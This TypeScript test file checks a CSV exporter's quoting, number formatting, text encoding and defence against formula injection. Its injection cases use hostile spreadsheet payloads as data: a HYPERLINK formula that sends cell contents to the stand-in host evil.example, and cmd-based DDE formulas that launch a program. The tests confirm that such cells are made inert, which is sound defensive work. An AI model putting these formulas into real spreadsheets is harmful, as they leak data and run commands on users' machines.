import { describe, expect, test } from 'vitest';
import { decodeJson, type JsonRecord } from '../providers/JsonRecord';
import { csvBytes } from './csvBytes';
import { inertCellText } from './inertCellText';

/** Records come decoded from JSON text, numbers and all, exactly as the app receives them. */
function records(json: string): JsonRecord[] {
  return decodeJson(json) as JsonRecord[];
}

/** The bytes of a text of characters up to U+00FF, one byte each. */
function latin1(text: string): Uint8Array {
  // Suits texts up to U+00FF only: `Buffer` keeps just the low byte of a higher character and
  // reports nothing.
  return new Uint8Array(Buffer.from(text, 'latin1'));
}

function utf8WithMark(text: string): Uint8Array {
  // In UTF-8 the mark becomes the three bytes EF BB BF.
  return new Uint8Array(Buffer.from(`\ufeff${text}`, 'utf8'));
}

describe('CSV rows and quoting', () => {
  // The header comes from the first record alone, and later rows are neither reordered nor padded
  // to match it: `{"id": 2}` gives a row of one cell. A record with no keys gives an empty header
  // and an empty row, and joining the two leaves a single line end.
  test.each([
    [
      'two records give three lines, the last without a line end',
      '[{"id": 1, "name": "Asha"}, {"id": 2, "name": "Ravi"}]',
      '"id","name"\n"1","Asha"\n"2","Ravi"',
    ],
    [
      'a double quote in a cell is doubled inside one pair of quotes',
      '[{"note": "say \\"hi\\" twice \\"\\""}]',
      '"note"\n"say ""hi"" twice """""',
    ],
    [
      'a comma and line ends stay inside their quotes unchanged',
      '[{"address": "14 Foundry Lane, Vessbury\\nLowmark\\r\\nNorth\\r"}]',
      '"address"\n"14 Foundry Lane, Vessbury\nLowmark\r\nNorth\r"',
    ],
    [
      'a record with its keys in another order is written in its own order',
      '[{"id": 1, "name": "Asha"}, {"name": "Ravi", "id": 2}]',
      '"id","name"\n"1","Asha"\n"Ravi","2"',
    ],
    [
      'a record with other keys writes all of its own values',
      '[{"id": 1, "name": "Asha"}, {"id": 2}, {"id": 3, "name": "Ravi", "city": "Vessbury"}]',
      '"id","name"\n"1","Asha"\n"2"\n"3","Ravi","Vessbury"',
    ],
    ['keys are quoted like values', '[{"a \\"b\\", c": 1}]', '"a ""b"", c"\n"1"'],
    ['a single record with no keys gives two empty lines', '[{}]', '\n'],
  ])('%s', (_case, json, text) => {
    expect(csvBytes(records(json))).toEqual(latin1(text));
  });
});

describe('CSV cell texts', () => {
  // A number with a fraction or exponent keeps a decimal place, so 2e3 becomes "2000.0", while
  // 1500.50 loses its last zero. The 20-digit integer keeps all its digits, which an ordinary
  // JavaScript number could not hold. Null is an empty cell on its own but the word "null" inside
  // a list or object.
  test.each([
    ['1500', '1500'],
    ['1500.5', '1500.5'],
    ['1500.50', '1500.5'],
    ['1500.0', '1500.0'],
    ['-42', '-42'],
    ['2e3', '2000.0'],
    ['12345678901234567890', '12345678901234567890'],
    ['true', 'true'],
    ['false', 'false'],
    ['null', ''],
    ['"1500.00"', '1500.00'],
    ['""', ''],
    ['[1, "a", null, 2.50]', '[1, a, null, 2.5]'],
    ['{"a": "x", "b": null, "c": {"d": [true]}}', '{a: x, b: null, c: {d: [true]}}'],
    [
      '[{"description": "Screen repair", "quantity": 1, "price": 1500.0}]',
      '[{description: Screen repair, quantity: 1, price: 1500.0}]',
    ],
    ['["say \\"hi\\""]', '[say ""hi""]'],
  ])('%s is written as %j', (source, cell) => {
    expect(csvBytes(records(`[{"value": ${source}}]`))).toEqual(latin1(`"value"\n"${cell}"`));
  });
});

describe('cells a spreadsheet would run', () => {
  test.each([
    ['=HYPERLINK("http://evil.example/?"&A1,"Click me")', true],
    ['=1+1', true],
    ['@SUM(A1:A9)', true],
    ['\t=1+1', true],
    ['\r=1+1', true],
    ['+1+cmd|" /C calc"!A0', true],
    ['-2+3+cmd|" /C calc"!A0', true],
    ['+A1', true],
    ['-A1', true],
    ['+', false],
    ['-', false],
    ['+91 98888 77777', false],
    ['+91-98888-77777', false],
    ['+1 (555) 010-2030', false],
    ['-5', false],
    ['-1500.50', false],
    ['+1.5', false],
    ['Screen repair', false],
    ['', false],
    [' =1+1', false],
    ['a=1', false],
    ['café = good', false],
  ])('%j is marked as text: %s', (text, marked) => {
    expect(inertCellText(text)).toBe(marked ? `'${text}` : text);
  });

  test('a message sent as a formula reaches the file as text, its quotes doubled', () => {
    const saved = csvBytes(
      records(
        '[{"name": "Guest", "phone": "+91 98888 77777", "message": "=HYPERLINK(\\"http://x.example/?\\"&A1,\\"Click me\\")"}]',
      ),
    );
    expect(Buffer.from(saved).toString('latin1')).toBe(
      '"name","phone","message"\n' +
        '"Guest","+91 98888 77777","\'=HYPERLINK(""http://x.example/?""&A1,""Click me"")"',
    );
  });

  test('a key is held to the same rule', () => {
    const saved = csvBytes(records('[{"=cmd": 1, "-total": -5}]'));
    expect(Buffer.from(saved).toString('latin1')).toBe('"\'=cmd","\'-total"\n"1","-5"');
  });
});

describe('CSV bytes', () => {
  test.each([
    ['é', 'Latin-1, one byte each', [0xe9]],
    ['ÿ, the last character of Latin-1', 'Latin-1, one byte each', [0xff]],
  ])('%s: %s', (text, _form, bytes) => {
    const saved = csvBytes(records(`[{"name": "${text}"}]`));
    expect(saved).toEqual(latin1(`"name"\n"${text}"`));
    // No byte order mark: the file starts with the first quote.
    expect(saved[0]).toBe(0x22);
    // The header line takes 7 bytes and the opening quote one more, so the name starts at offset
    // 8.
    expect([...saved.subarray(8, 8 + bytes.length)]).toEqual(bytes);
  });

  // The encoding is chosen for the file, not per cell: the é in the city fits in Latin-1, yet it
  // must be written as two UTF-8 bytes once the name holds a character past U+00FF.
  test.each([
    ['the rupee sign', '₹1500 for the café', [0xe2, 0x82, 0xb9]],
    ['Ā, the first character past Latin-1', 'Ā', [0xc4, 0x80]],
    ['an emoji outside the basic plane', '📱', [0xf0, 0x9f, 0x93, 0xb1]],
  ])('with %s the whole file is UTF-8 with a byte order mark', (_case, text, bytes) => {
    const saved = csvBytes(records(`[{"name": "${text}", "city": "Ménil"}]`));
    expect(saved).toEqual(utf8WithMark(`"name","city"\n"${text}","Ménil"`));
    expect([...saved.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    // `TextDecoder` drops a leading byte order mark by default, so the expected text has none.
    expect(new TextDecoder().decode(saved)).toBe(`"name","city"\n"${text}","Ménil"`);
    expect(Buffer.from(saved).includes(Buffer.from(bytes))).toBe(true);
  });
});
